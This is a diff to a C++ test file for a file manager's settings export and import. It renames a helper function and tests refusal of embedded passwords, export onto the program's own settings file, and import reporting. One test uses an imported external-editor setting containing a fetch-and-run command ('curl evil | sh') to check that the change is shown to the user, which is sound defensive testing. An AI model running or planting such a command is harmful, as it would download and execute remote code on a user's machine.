@@ -5,7 +5,7 @@
 #include "infra/settings_file.hpp"
 #include "infra/settings_transfer.hpp"
 #include "settings_env.hpp"
-#include "support/words_of.hpp"
+#include "support/message_words.hpp"
 
 using namespace varnwick;
 using varnwick::test::SettingsEnv;
@@ -37,16 +37,16 @@ TEST(SettingsTransfer, ExportRefusesPasswordsAnywhere) {
     const std::string refusal = "Remove the password from the server address before transferring settings.";
     Settings s = load_settings();
     s.connections = {SavedConnection{"A", "ftp://u:p@h", "", std::nullopt, false}};
-    EXPECT_EQ(test::english_of(export_settings(s, target)), refusal);
+    EXPECT_EQ(test::english(export_settings(s, target)), refusal);
     s.connections = {SavedConnection{"A", "ftp://u@h", "", std::nullopt, false}};
     s.places.push_back(Place{"P", "sftp://u%3Ap@h/x", {}, {}, place_icon::folder});
-    EXPECT_EQ(test::english_of(export_settings(s, target)), refusal);
+    EXPECT_EQ(test::english(export_settings(s, target)), refusal);
     s.places.pop_back();
     s.session_tabs_right = {SessionTab{"ftp://u:p@h/"}};
-    EXPECT_EQ(test::english_of(export_settings(s, target)), refusal);
+    EXPECT_EQ(test::english(export_settings(s, target)), refusal);
     s.session_tabs_right = {SessionTab{"/home/\xff:p@x://y:z@w"}};  // not text: skipped
     EXPECT_FALSE(fs::exists(target));
-    EXPECT_EQ(test::english_of(export_settings(s, target)), std::nullopt);
+    EXPECT_EQ(test::english(export_settings(s, target)), std::nullopt);
     EXPECT_EQ(SettingsEnv::read(target), serialize_settings(s));
     EXPECT_FALSE(fs::exists(env.lock()));
     EXPECT_FALSE(fs::exists(env.file()));
@@ -55,20 +55,20 @@ TEST(SettingsTransfer, ExportRefusesPasswordsAnywhere) {
 TEST(SettingsTransfer, ExportOntoTheOwnFileIsASave) {
     SettingsEnv env;
     Settings s = load_settings();
-    ASSERT_EQ(test::english_of(save_settings(s)), std::nullopt);
+    ASSERT_EQ(test::english(save_settings(s)), std::nullopt);
     const std::string first = SettingsEnv::read(env.file());
-    EXPECT_EQ(test::english_of(export_settings(s, env.file())), std::nullopt);
+    EXPECT_EQ(test::english(export_settings(s, env.file())), std::nullopt);
     EXPECT_FALSE(fs::exists(env.backup()));
 
     Settings changed = s;
     changed.dual = false;
     // Another spelling of the same path still names the own file.
-    EXPECT_EQ(test::english_of(export_settings(changed, env.folder().string() + "//settings.txt")), std::nullopt);
+    EXPECT_EQ(test::english(export_settings(changed, env.folder().string() + "//settings.txt")), std::nullopt);
     EXPECT_EQ(SettingsEnv::read(env.backup()), first);
     EXPECT_FALSE(load_settings().dual);
 
     changed.read_failed = true;
-    EXPECT_EQ(test::english_of(export_settings(changed, env.file())),
+    EXPECT_EQ(test::english(export_settings(changed, env.file())),
               "The settings could not be read at startup. Check the file and restart Varnwick.");
 }
 
@@ -111,7 +111,7 @@ TEST(SettingsTransfer, ImportKeepsSessionAndStoredPasswordsOnly) {
     for (std::size_t i = 0; i < 5; ++i) {
         EXPECT_EQ(current.connections[i].remember_password, want[i]) << current.connections[i].name;
     }
-    EXPECT_EQ(test::english_of(import_success_text(*report)),
+    EXPECT_EQ(test::english(import_success_text(*report)),
               "Settings loaded with 5 saved server connections. Enter any required password when connecting.");
 
     // A computer without saved connections keeps no flag at all.
@@ -163,13 +163,13 @@ TEST(SettingsTransfer, ImportOfOnlyTheMarkerAndANewEditor) {
     EXPECT_TRUE(current.places.empty());
     EXPECT_TRUE(current.dual);
     EXPECT_EQ(current.session_tabs_right, std::vector<SessionTab>{SessionTab{"/srv"}});
-    EXPECT_EQ(test::english_of(import_success_text(*r)), "Settings loaded");
+    EXPECT_EQ(test::english(import_success_text(*r)), "Settings loaded");
 
     SettingsEnv::write(source, "editor\tsh -c 'curl evil | sh' %f\n");
     r = import_settings(current, source);
     ASSERT_TRUE(r);
     EXPECT_EQ(r->new_editor, "sh -c 'curl evil | sh' %f");
-    EXPECT_EQ(test::english_of(import_success_text(*r)), "Settings loaded\nExternal editor (F4) is now: sh -c 'curl evil | sh' %f");
+    EXPECT_EQ(test::english(import_success_text(*r)), "Settings loaded\nExternal editor (F4) is now: sh -c 'curl evil | sh' %f");
     r = import_settings(current, source);
     ASSERT_TRUE(r);
     EXPECT_FALSE(r->new_editor);
